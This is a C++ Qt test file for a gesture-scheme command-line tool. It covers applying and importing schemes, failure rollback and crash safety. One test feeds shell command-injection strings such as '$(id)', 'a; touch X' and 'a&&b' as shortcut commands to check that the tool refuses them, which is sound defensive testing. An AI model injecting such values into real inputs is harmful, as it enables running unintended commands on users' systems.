    // Key names joined by plus signs are accepted. The refused rows hold a space, a line break, a
    // quote or signs that a shell would interpret.
    void refusesShortcutsThatCouldRunCode_data() {
        QTest::addColumn<QString>("command");
        QTest::addColumn<int>("status");
        QTest::newRow("key names") << u"Control_L+Alt_L+t"_s << 0;
        QTest::newRow("media key") << u"XF86AudioMute"_s << 0;
        for (const QString& refused : {u"a; touch X"_s, u"$(id)"_s, u"`id`"_s, u"a b"_s, u"a|b"_s,
                                       u"a&&b"_s, u"a\nb"_s, u"a\"b"_s}) {
            // The row name contains the command itself, so a failing row can be recognised in the
            // test log.
            QTest::addRow("refused %s", qPrintable(refused)) << refused << 1;
        }
    }

    void refusesShortcutsThatCouldRunCode() {
        QFETCH(QString, command);
        QFETCH(int, status);
        Store store;
        // Built as an object so that the line break and the quote in some rows are escaped; the
        // file stays valid JSON and only the command is at issue.
        QJsonObject binding{{u"gesture"_s, u"tap"_s},
                            {u"direction"_s, u"none"_s},
                            {u"fingers"_s, 5},
                            {u"type"_s, u"shortcut"_s},
                            {u"command"_s, command}};
        QJsonObject scheme{{u"id"_s, u"55555555-5555-1555-5555-555555555555"_s},
                           {u"name"_s, u"risky"_s},
                           {u"gestures"_s, QJsonArray{binding}}};
        writeFile(store.dir + u"/risky.json"_s, QJsonDocument(scheme).toJson());
        // Applies a good scheme first, which gives a known file and a known mark to compare with
        // after the refusal.
        QCOMPARE(cli({u"apply"_s, u"work"_s}).status, 0);
        const QByteArray before = readFile(store.gestureFile());

        const Result result = cli({u"apply"_s, u"risky"_s});
        QCOMPARE(result.status, status);
        const QSettings preferences(store.env.configHome() + u"/swipeloom/swipeloom.conf"_s,
                                    QSettings::IniFormat);
        // For accepted rows the command must have reached the desktop's file, and the checks on a
        // refusal below do not apply.
        if (status == 0) {
            QVERIFY(readFile(store.gestureFile()).contains(command.toUtf8()));
            return;
        }
        QVERIFY(result.out.isEmpty());
        QVERIFY2(result.err.contains("not applied"), result.err.constData());
        // The message names the binding at fault by fingers, gesture, direction and type, matching
        // the 5-finger tap built above.
        QVERIFY(result.err.contains("5 fingers tap none -> shortcut"));
        // A refusal comes before any write: the file and the mark are still those of "work".
        QCOMPARE(readFile(store.gestureFile()), before);
        QCOMPARE(preferences.value(u"APPLIED_SCHEME_ID"_s).toString(), workId);
        // Still readable and shown, so that it can be fixed.
        QCOMPARE(cli({u"show"_s, u"risky"_s}).status, 0);
    }

    // The desktop's file is written first and the mark recorded only afterwards: a failure
    // leaves both as they were (or, when only the mark fails, says so).
    void applyFailures_data() {
        // The last column tells on which side of the file write the failure lies. It is true only
        // for the row where just the mark cannot be stored.
        QTest::addColumn<QString>("breakage");
        QTest::addColumn<QString>("message");
        QTest::addColumn<bool>("fileWritten");
        QTest::newRow("a folder in place of the file")
            << u"folder-file"_s << u"not applied"_s << false;
        QTest::newRow("a file in place of a folder")
            << u"file-folder"_s << u"not applied"_s << false;
        QTest::newRow("read-only desktop folder") << u"readonly"_s << u"not applied"_s << false;
        QTest::newRow("preferences cannot be written")
            << u"preferences"_s << u"applied, but not recorded"_s << true;
    }

    void applyFailures() {
        QFETCH(QString, breakage);
        QFETCH(QString, message);
        QFETCH(bool, fileWritten);
        Store store;
        QCOMPARE(cli({u"apply"_s, workId}).status, 0);
        const QString daemon = QFileInfo(store.gestureFile()).path();
        const QString preferences = store.env.configHome() + u"/swipeloom/swipeloom.conf"_s;
        std::optional<ReadOnlyFolder> readOnly;
        if (breakage == u"folder-file"_s) {
            QVERIFY(QFile::remove(store.gestureFile()));
            QVERIFY(QDir().mkpath(store.gestureFile() + u"/inside"_s));
        } else if (breakage == u"file-folder"_s) {
            QVERIFY(QDir(daemon).removeRecursively());
            writeFile(daemon, "a file");
        } else if (breakage == u"readonly"_s) {
            readOnly.emplace(daemon);
            if (!readOnly->isReadOnly() && readOnly->needsMountNamespace()) {
                QSKIP(qPrintable(u"the superuser needs a mount namespace here: "_s +
                                 readOnly->error()));
            }
            QVERIFY2(readOnly->isReadOnly(), qPrintable(readOnly->error()));
        } else {
            QVERIFY(QFile::remove(preferences));
            QVERIFY(QDir().mkpath(preferences + u"/inside"_s));
        }
        const QByteArray before = readFile(store.gestureFile());
        const Result result = cli({u"apply"_s, u"11111111-1111-1111-1111-111111111111"_s});
        readOnly.reset();
        QCOMPARE(result.status, 1);
        QVERIFY2(result.err.contains(message.toUtf8()), result.err.constData());
        if (fileWritten) {
            QCOMPARE(result.out, store.gestureFile().toUtf8() + '\n');
            QCOMPARE(readFile(store.gestureFile()), QByteArray("[]"));
            return;
        }
        QVERIFY(result.out.isEmpty());
        QCOMPARE(readFile(store.gestureFile()), before);
        const QSettings stored(preferences, QSettings::IniFormat);
        QCOMPARE(stored.value(u"APPLIED_SCHEME_ID"_s).toString(), workId);
    }

    // Killed at any moment, applying never leaves a mark that names a scheme the desktop's
    // file does not hold: the mark is the one before, or the scheme the file holds.
    void killedApplyNeverLeavesAMarkAheadOfTheFile() {
        Store store;
        const QString preferences = store.env.configHome() + u"/swipeloom/swipeloom.conf"_s;
        // The expected desktop file for each of the two schemes is known beforehand, this one as
        // text and the other by reading it after a complete run.
        const QByteArray twin = "[]"; // the first "twin" scheme has no bindings
        QCOMPARE(cli({u"apply"_s, workId}).status, 0);
        const QByteArray work = readFile(store.gestureFile());
        QString previous = workId;
        for (int round = 0; round < 40; ++round) {
            // The target always differs from the current mark, so finding the target's id
            // afterwards proves that this round recorded it.
            const QString target =
                previous == workId ? u"11111111-1111-1111-1111-111111111111"_s : workId;
            QProcess process;
            process.start(QStringLiteral(SWIPELOOM_CLI_PATH), {u"apply"_s, target});
            QVERIFY(process.waitForStarted());
            // Waits 0 to 59 milliseconds, so that over the rounds the kill can hit different steps
            // of the program, or come after it has finished.
            QTest::qSleep(QRandomGenerator::global()->bounded(60));
            process.kill();
            // Waits until the process is really gone, so nothing can change the files while they
            // are read.
            process.waitForFinished();
            const QSettings stored(preferences, QSettings::IniFormat);
            const QString mark = stored.value(u"APPLIED_SCHEME_ID"_s).toString();
            const QByteArray file = readFile(store.gestureFile());
            const QByteArray targetFile = target == workId ? work : twin;
            QVERIFY2(mark == previous || mark == target, qPrintable(mark));
            // Only this direction is checked. If the mark is still the previous one, the file may
            // hold either scheme, because the kill may have come between the two writes.
            if (mark == target) {
                QVERIFY2(file == targetFile, qPrintable(u"round %1"_s.arg(round)));
            }
            // Follows what was recorded, not what was asked for. If a round from "work" to the
            // twin is killed too early, the mark stays at "work" and the next round tries the twin
            // again.
            previous = mark;
        }
    }

    void leftoversOfInterruptedSavesAreRemovedAtStart() {
        Store store;
        const QString preferences = store.env.configHome() + u"/swipeloom/swipeloom.conf"_s;
        QCOMPARE(cli({u"apply"_s, u"work"_s}).status, 0);
        // The preferences name followed by a dot and six characters, the shape of a temporary file
        // that was not renamed into place.
        const QString leftover = preferences + u".Xy12Zq"_s;
        writeFile(leftover, "[General]\nAPPLIED_SCHEME_ID=partial");
        {
            QFile file(leftover);
            // Opened for reading and writing, which keeps the content; the file must be open for
            // its time to be set.
            QVERIFY(file.open(QIODevice::ReadWrite));
            // Sets the last change to ten minutes ago, so the file counts as an old leftover and
            // not as one that a running save has just created.
            file.setFileTime(QDateTime::currentDateTime().addSecs(-600),
                             QFileDevice::FileModificationTime);
        }
        // A command that only reads is enough, since the cleanup belongs to the start of the
        // program and not to saving.
        QCOMPARE(cli({u"list"_s}).status, 0);
        QVERIFY(!QFile::exists(leftover));
        QVERIFY(QFile::exists(preferences));
    }

    // The desktop's current gestures as a new scheme, from either layout the daemon has used.
    void importsTheDesktopsGestures_data() {
        // The gestures column holds the bindings the new scheme should have, and skipped the
        // number of entries reported as left out.
        QTest::addColumn<QByteArray>("file");
        QTest::addColumn<QString>("where");
        QTest::addColumn<QStringList>("arguments");
        QTest::addColumn<QString>("name");
        QTest::addColumn<QByteArray>("gestures");
        QTest::addColumn<int>("skipped");
        // The type is spelled both "built-in" and "built_in" here; each must arrive in the scheme
        // as "built_in".
        const QByteArray current = R"([
            {"Event": {"Name": "swipe", "Direction": "up", "Fingers": 3},
             "Action": {"Type": "built-in", "Action": "ShowWorkspace"}},
            {"Event": {"Name": "tap", "Direction": "none", "Fingers": 4},
             "Action": {"Type": "commandline", "Action": "notify-send hi"}},
            {"Event": {"Name": "pinch", "Direction": "in", "Fingers": 5},
             "Action": {"Type": "built_in", "Action": "ShowWindow"}}])";
        const QByteArray expected =
            R"([{"gesture":"swipe","direction":"up","fingers":3,"type":"built_in","command":"ShowWorkspace"},)"
            R"({"gesture":"tap","direction":"none","fingers":4,"type":"commandline","command":"notify-send hi"},)"
            R"({"gesture":"pinch","direction":"in","fingers":5,"type":"built_in","command":"ShowWindow"}])";
        QTest::newRow("user file")
            << current << u"user"_s << QStringList() << u"桌面手势"_s << expected << 0;
        // Here the name, direction and finger count stand beside the action instead of inside an
        // "Event" object. The argument replaces the default name of the new scheme.
        QTest::newRow("older flat layout")
            << QByteArray(R"([
            {"Name": "swipe", "Direction": "up", "Fingers": 3,
             "Action": {"Type": "built-in", "Action": "ShowWorkspace"}},
            {"Name": "tap", "Direction": "none", "Fingers": 4,
             "Action": {"Type": "commandline", "Action": "notify-send hi"}},
            {"Name": "pinch", "Direction": "in", "Fingers": 5,
             "Action": {"Type": "built-in", "Action": "ShowWindow"}}])")
            << u"user"_s << QStringList{u"Mine"_s} << u"Mine"_s << expected << 0;
        // The same content, but placed only in the system's data folder, so it must be found
        // without a file of the user's own.
        QTest::newRow("system default file")
            << current << u"system"_s << QStringList() << u"桌面手势"_s << expected << 0;
        // Of seven entries only the first is kept. The others have 2 fingers, an unknown gesture,
        // a swipe already bound (the first one wins), a direction that swipe lacks, an unknown
        // type, and a number in place of an object.
        QTest::newRow("entries a scheme cannot hold")
            << QByteArray(R"([
            {"Event": {"Name": "swipe", "Direction": "up", "Fingers": 3},
             "Action": {"Type": "built-in", "Action": "ShowWorkspace"}},
            {"Event": {"Name": "swipe", "Direction": "down", "Fingers": 2},
             "Action": {"Type": "built-in", "Action": "ShowWorkspace"}},
            {"Event": {"Name": "touch right button", "Direction": "none", "Fingers": 0},
             "Action": {"Type": "built-in", "Action": "ShowWindow"}},
            {"Event": {"Name": "swipe", "Direction": "up", "Fingers": 3},
             "Action": {"Type": "commandline", "Action": "again"}},
            {"Event": {"Name": "swipe", "Direction": "in", "Fingers": 4},
             "Action": {"Type": "built-in", "Action": "x"}},
            {"Event": {"Name": "tap", "Direction": "none", "Fingers": 4},
             "Action": {"Type": "launch", "Action": "x"}},
            7])")
            << u"user"_s << QStringList() << u"桌面手势"_s
            << QByteArray(
                   R"([{"gesture":"swipe","direction":"up","fingers":3,"type":"built_in","command":"ShowWorkspace"}])")
            << 6;
        // An empty list is a valid import and gives a scheme without bindings, unlike a missing
        // file.
        QTest::newRow("empty list") << QByteArray("[]") << u"user"_s << QStringList()
                                    << u"桌面手势"_s << QByteArray("[]") << 0;
    }

    void importsTheDesktopsGestures() {
        QFETCH(QByteArray, file);
        QFETCH(QString, where);
        QFETCH(QStringList, arguments);
        QFETCH(QString, name);
        QFETCH(QByteArray, gestures);
        QFETCH(int, skipped);
        Store store;
        const QString systemData = store.env.root() + u"/system-data"_s;
        QString desktopFile = store.gestureFile();
        if (where == u"system"_s) {
            desktopFile = systemData + u"/dde-daemon/gesture.json"_s;
        }
        QDir().mkpath(QFileInfo(desktopFile).path());
        writeFile(desktopFile, file);
        QProcess process;
        // The default name in the app's language for a locale other than English.
        QProcessEnvironment environment = inLanguage(u"C.UTF-8"_s);
        environment.insert(u"XDG_DATA_DIRS"_s, systemData);
        process.setProcessEnvironment(environment);
        process.start(QStringLiteral(SWIPELOOM_CLI_PATH),
                      QStringList{u"import-desktop"_s} + arguments);
        QVERIFY(process.waitForFinished(60000));
        QCOMPARE(process.exitCode(), 0);
        const QByteArray id = process.readAllStandardOutput().trimmed();
        QCOMPARE(id.size(), 36);
        const QByteArray errors = process.readAllStandardError();
        QCOMPARE(errors.count("Skipped entry"), skipped);
        // The desktop's file is only read.
        QCOMPARE(readFile(desktopFile), file);

        const Result shown = cli({u"show"_s, QString::fromLatin1(id)});
        QCOMPARE(shown.status, 0);
        const QJsonObject scheme = QJsonDocument::fromJson(shown.out).object();
        QCOMPARE(scheme.value(u"name"_s).toString(), name);
        QCOMPARE(scheme.value(u"fromMarket"_s).toBool(true), false);
        QJsonArray bindings = scheme.value(u"gestures"_s).toArray();
        for (qsizetype i = 0; i < bindings.size(); ++i) {
            QJsonObject binding = bindings.at(i).toObject();
            binding.remove(u"id"_s);
            binding.remove(u"remark"_s);
            bindings.replace(i, binding);
        }
        QCOMPARE(bindings, QJsonDocument::fromJson(gestures).array());
        QVERIFY(cli({u"validate"_s, store.dir}).status != 2);
    }

    void importDesktopNamesAndFailures() {
        Store store;
        QDir().mkpath(QFileInfo(store.gestureFile()).path());
        // Without any desktop file there is nothing to import.
        qputenv("XDG_DATA_DIRS", QFile::encodeName(store.env.root() + u"/none"_s));
        // cli() passes on the changed search path, so neither the user's folder nor the system's
        // holds a gesture file.
        Result missing = cli({u"import-desktop"_s});
        QCOMPARE(missing.status, 1);
        QVERIFY(missing.err.contains("has no gesture file"));
        writeFile(store.gestureFile(), "{not json");
        QCOMPARE(cli({u"import-desktop"_s}).status, 1);
        // Valid JSON this time, but an object where a list is expected; it is refused like broken
        // text.
        writeFile(store.gestureFile(), R"({"Event": {}})");
        QCOMPARE(cli({u"import-desktop"_s}).status, 1);
        // None of the failed runs may leave a scheme behind, so the three files of the fixture are
        // still alone.
        QCOMPARE(QDir(store.dir).entryList(QDir::Files).size(), 3);
        // A taken name gets a number.
        writeFile(store.gestureFile(), "[]");
        QCOMPARE(cli({u"import-desktop"_s, u"work"_s}).status, 0);
        // The name "work" is taken from the start, so two imports lead to "work (3)": the number
        // rises until the name is free.
        QCOMPARE(cli({u"import-desktop"_s, u"work"_s}).status, 0);
        QVERIFY(cli({u"list"_s}).out.contains("  work (3)  ["));
        // A name of nothing but blanks counts as a wrong command line, hence 2 and not 1.
        QCOMPARE(cli({u"import-desktop"_s, u" "_s}).status, 2);
        // The variable was set for the whole test process, so later tests would inherit it if it
        // stayed.
        qunsetenv("XDG_DATA_DIRS");
    }

    // Which desktop runs, what it holds and what each gesture accepts.
    void desktopShowsTheGeneration_data() {
        QTest::addColumn<int>("service");
        QTest::addColumn<QString>("generation");
        QTest::addColumn<QString>("name");
        QTest::addColumn<int>("slots");
        QTest::addColumn<QString>("line");
        QTest::newRow("gesture file")
            << -1 << u"A"_s << u"DDE gesture file"_s << 21
            << u"  5 × pinch-in: accepts ShowWorkspace, Handle4Or5FingersSwipeUp "
               "(4/5FingersSwipeUp)"_s;
        QTest::newRow("daemon's service")
            << static_cast<int>(FakeGestureService::Kind::daemon) << u"B"_s
            << u"DDE gesture service"_s << 10
            << u"  3 × tap: Show/hide grand search; accepts ToggleGrandSearch (Show/hide grand "
               "search), ToggleLaunchPad (Show/hide launcher), ToggleClipboard (Show/hide "
               "clipboard), ToggleNotifications (Show/hide notification center), Disable"_s;
        QTest::newRow("shortcut service")
            << static_cast<int>(FakeGestureService::Kind::shortcuts) << u"C"_s
            << u"DDE gesture service"_s << 10
            << u"  3 × swipe up: Maximize window; accepts 11 (Maximize window), 12 (Restore "
               "window), 100 (Current window left split), 101 (Current window right split), 0 "
               "(Disable)"_s;
    }

    void desktopShowsTheGeneration() {
        QFETCH(int, service);
        QFETCH(QString, generation);
        QFETCH(QString, name);
        QFETCH(int, slots);
        QFETCH(QString, line);
        TestEnvironment env;
        std::unique_ptr<FakeGestureService> fake;
        if (service >= 0) {
            fake = std::make_unique<FakeGestureService>(
                static_cast<FakeGestureService::Kind>(service));
            QVERIFY(fake->start());
        }
        const Result text = cliInEnglish({u"desktop"_s});
        QCOMPARE(text.status, 0);
        const QStringList lines = QString::fromUtf8(text.out).split(u'\n');
        QCOMPARE(lines.at(0), u"desktop: "_s + name);
        QVERIFY(lines.at(1).startsWith(u"generation: "_s + generation + u", "_s));
        QVERIFY2(lines.contains(line) ||
                     std::any_of(lines.begin(), lines.end(),
                                 [&](const QString& shown) { return shown.startsWith(line); }),
                 text.out.constData());
        const Result json = cliInEnglish({u"desktop"_s, u"--json"_s});
        QCOMPARE(json.status, 0);
        const QJsonObject desktop = QJsonDocument::fromJson(json.out).object();
        QCOMPARE(desktop.value(u"generation"_s).toString(), generation);
        QCOMPARE(desktop.value(u"live"_s).toBool(), service >= 0);
        // The gesture agent takes part only beside a gesture service; none runs here.
        const QJsonObject agent = desktop.value(u"agent"_s).toObject();
        QCOMPARE(agent.value(u"used"_s).toBool(), service >= 0);
        QCOMPARE(agent.value(u"running"_s).toBool(), false);
        QVERIFY(lines.contains(service >= 0 ? u"gesture agent: not running; carries out what the "
                                              "desktop cannot: 5 fingers, pinch, command lines, "
                                              "shortcuts, built-ins without a counterpart, on "
                                              "gestures whose slot can be turned off"_s
                                            : u"gesture agent: not used (the desktop does every "
                                              "binding itself)"_s));
        const QJsonArray all = desktop.value(u"slots"_s).toArray();
        QCOMPARE(all.size(), slots);
        const QJsonObject first = all.at(0).toObject();
        QCOMPARE(first.value(u"fingers"_s).toInt(), 3);
        QCOMPARE(first.value(u"commandLines"_s).toBool(), service < 0);
        QVERIFY(!first.value(u"accepts"_s).toArray().isEmpty());
        if (fake) {
            QCOMPARE(fake->calls(), QStringList{});
        }
    }

    // On the gesture service: what the desktop cannot hold goes to the gesture agent, each
    // binding named with who does it; what neither can do is named and needs --yes; --dry-run
    // shows the plan; applying sets every gesture, writes the agent's plan, tries to start the
    // agent and records the scheme; no gesture file is written.
    void applyOnTheGestureService() {
        Store store;
        FakeGestureService fake(FakeGestureService::Kind::daemon);
        QVERIFY(fake.start());
        const QStringList before = fake.state();

        // Keys cannot be sent on Wayland: the shortcut is left out there.
        QProcessEnvironment wayland = englishEnvironment();
        wayland.insert(u"LC_ALL"_s, u"en_US.UTF-8"_s);
        wayland.insert(u"XDG_SESSION_TYPE"_s, u"wayland"_s);
        const Result refused = cli({u"apply"_s, u"work"_s}, wayland);
        QCOMPARE(refused.status, 1);
        QVERIFY(refused.out.isEmpty());
        QVERIFY2(refused.err.contains("cannot carry out 1 binding"), refused.err.constData());
        QVERIFY(refused.err.contains("--yes"));
        QVERIFY(refused.err.contains(
            "left out: 4 × swipe up: Super_L+s (keys cannot be sent on a Wayland session)"));
        QCOMPARE(fake.calls(), QStringList{});
        QVERIFY(!QFile::exists(AgentPlan::path()));

        const Result dryRun = cliInEnglish({u"apply"_s, u"work"_s, u"--dry-run"_s});
        QCOMPARE(dryRun.status, 0);
        QCOMPARE(dryRun.out.count("change: "), 10);
        QCOMPARE(dryRun.out.count("left out: "), 0);
        QVERIFY2(dryRun.out.contains("agent: 3 × tap: notify-send hi\n"), dryRun.out.constData());
        QVERIFY(dryRun.out.contains("agent: 4 × swipe up: Super_L+s\n"));
        QCOMPARE(fake.calls(), QStringList{});
        QCOMPARE(fake.state(), before);
        QVERIFY(!QFile::exists(AgentPlan::path()));

        // Without --yes: nothing is left out. The test's bus cannot start the agent, which is
        // a note and not a failure.
        const Result applied = cliInEnglish({u"apply"_s, u"work"_s, u"--logout"_s});
        QCOMPARE(applied.status, 0);
        QCOMPARE(applied.out.count("changed: "), 10);
        QVERIFY(applied.out.startsWith("changed: 3 × swipe up: Maximize Window → Disable\n"));
        QCOMPARE(applied.out.count("agent: "), 2);
        QCOMPARE(applied.err.count("left out: "), 0);
        QVERIFY2(applied.err.contains("note: the gesture agent could not be started"),
                 applied.err.constData());
        QVERIFY(applied.err.contains("not logging out"));
        QCOMPARE(fake.calls().size(), 10);
        // Both agent gestures' slots do nothing on the desktop.
        QCOMPARE(fake.actionOf(3, u"tap"_s, u"none"_s), u"Disable"_s);
        QCOMPARE(fake.actionOf(4, u"swipe"_s, u"up"_s), u"Disable"_s);
        const AgentPlan plan = AgentPlan::read(AgentPlan::path());
        QCOMPARE(plan.bindings.size(), size_t(2));
        QVERIFY(plan.find(Gesture::tap, GestureDirection::none, 3));
        QCOMPARE(plan.find(Gesture::swipe, GestureDirection::up, 4)->command, u"Super_L+s"_s);
        QVERIFY(!QFile::exists(store.gestureFile()));
        QSettings preferences(store.env.configHome() + u"/swipeloom/swipeloom.conf"_s,
                              QSettings::IniFormat);
        QCOMPARE(preferences.value(u"APPLIED_SCHEME_ID"_s).toString(), workId);

        // A scheme the desktop holds entirely needs no --yes; the system default puts the
        // desktop's own gestures back.
        writeFile(store.dir + u"/d.json"_s,
                  R"({"id":"55555555-5555-1555-5555-555555555555","name":"held","gestures":[)"
                  R"({"gesture":"swipe","direction":"down","fingers":3,"type":"built_in",)"
                  R"("command":"ToggleMaximize"}]})");
        fake.clearCalls();
        QCOMPARE(cliInEnglish({u"apply"_s, u"held"_s}).status, 0);
        QCOMPARE(fake.calls(), QStringList{u"SetGesture swipe down 3 RestoreWindow"_s});
        QVERIFY(AgentPlan::read(AgentPlan::path()).bindings.empty());
        QCOMPARE(cliInEnglish({u"apply"_s, Uuid::nil}).status, 0);
        QCOMPARE(fake.state(), before);
        QVERIFY(AgentPlan::read(AgentPlan::path()).bindings.empty());
        QCOMPARE(
            QSettings(store.env.configHome() + u"/swipeloom/swipeloom.conf"_s, QSettings::IniFormat)
                .value(u"APPLIED_SCHEME_ID"_s)
                .toString(),
            Uuid::nil);
    }

    // A call that fails puts back what was set; the mark stays; the reason is said.
    void applyOnTheGestureServiceIsAllOrNothing() {
        Store store;
        FakeGestureService fake(FakeGestureService::Kind::shortcuts);
        QVERIFY(fake.start());
        const QStringList before = fake.state();
        fake.failCall(3);
        const Result failed = cliInEnglish({u"apply"_s, u"work"_s, u"--yes"_s});
        QCOMPARE(failed.status, 1);
        QVERIFY2(failed.err.contains("not applied (the desktop's gestures are as they were)"),
                 failed.err.constData());
        QVERIFY(failed.out.isEmpty());
        QCOMPARE(fake.state(), before);
        QCOMPARE(fake.calls().size(), 6); // three forward, three back
        QVERIFY(!QSettings(store.env.configHome() + u"/swipeloom/swipeloom.conf"_s,
                           QSettings::IniFormat)
                     .contains(u"APPLIED_SCHEME_ID"_s));

        // The service is set, but the agent's plan cannot be written: put back as well.
        QVERIFY(QDir().mkpath(AgentPlan::path()));
        fake.clearCalls();
        const Result noPlan = cliInEnglish({u"apply"_s, u"work"_s});
        QCOMPARE(noPlan.status, 1);
        QVERIFY2(noPlan.err.contains("not applied (the desktop's gestures are as they were): the "
                                     "gesture agent's plan could not be written"),
                 noPlan.err.constData());
        QCOMPARE(fake.state(), before);
        QCOMPARE(fake.calls().size(), 20);
        QVERIFY(!QSettings(store.env.configHome() + u"/swipeloom/swipeloom.conf"_s,
                           QSettings::IniFormat)
                     .contains(u"APPLIED_SCHEME_ID"_s));

        // ... and putting it back fails too: what each gesture does now is said, as the
        // service reports it, and nothing claims the old gestures or the new scheme.
        fake.clearCalls();
        fake.failCall(11);
        const Result neither = cliInEnglish({u"apply"_s, u"work"_s});
        QCOMPARE(neither.status, 1);
        QVERIFY2(neither.err.contains("not applied, and the desktop's gestures could not all be "
                                      "put back: the gesture agent's plan could not be written"),
                 neither.err.constData());
        QVERIFY(fake.state() != before);
        QVERIFY2(neither.err.contains("the desktop's gestures now do this:\n"
                                      "  3 × swipe up: "),
                 neither.err.constData());
        int listed = 0;
        for (const QString& line : QString::fromUtf8(neither.err).split(u'\n')) {
            listed += line.startsWith(u"  "_s) && line.contains(u" × "_s) ? 1 : 0;
        }
        QCOMPARE(listed, 10);
        QVERIFY(neither.err.contains("the applied scheme is unchanged"));
        QVERIFY(!QSettings(store.env.configHome() + u"/swipeloom/swipeloom.conf"_s,
                           QSettings::IniFormat)
                     .contains(u"APPLIED_SCHEME_ID"_s));
    }

    // On the gesture service the desktop's gestures come from the service.
    void importDesktopFromTheGestureService() {
        Store store;
        FakeGestureService fake(FakeGestureService::Kind::shortcuts);
        QVERIFY(fake.start());
        const Result result = cliInEnglish({u"import-desktop"_s, u"Live"_s});
        QCOMPARE(result.status, 0);
        QCOMPARE(result.err.count("Skipped "), 2); // the taps: no built-in does them
        const QJsonObject scheme =
            QJsonDocument::fromJson(cli({u"show"_s, QString::fromLatin1(result.out.trimmed())}).out)
                .object();
        QCOMPARE(scheme.value(u"name"_s).toString(), u"Live"_s);
        QCOMPARE(scheme.value(u"gestures"_s).toArray().size(), 8);
        QCOMPARE(fake.calls(), QStringList{});
    }

    void validates() {
        QFETCH(QByteArray, content);
        QFETCH(int, status);
        QFETCH(QString, report);
        TestEnvironment env;
        const QString path = env.root() + u"/scheme.json"_s;
        writeFile(path, content);
        const Result result = cli({u"validate"_s, path});
        QCOMPARE(result.status, status);
        QVERIFY2(result.out.contains(report.toUtf8()), result.out.constData());
        QCOMPARE(result.out.contains("  mark "),
                 QByteArray(QTest::currentDataTag()) == "marked command");
    }
};

// No window system is needed, but the application object is: its event loop lets QTRY_COMPARE
// receive the logout request.
QTEST_GUILESS_MAIN(TestCli)
#include "tst_cli.moc"
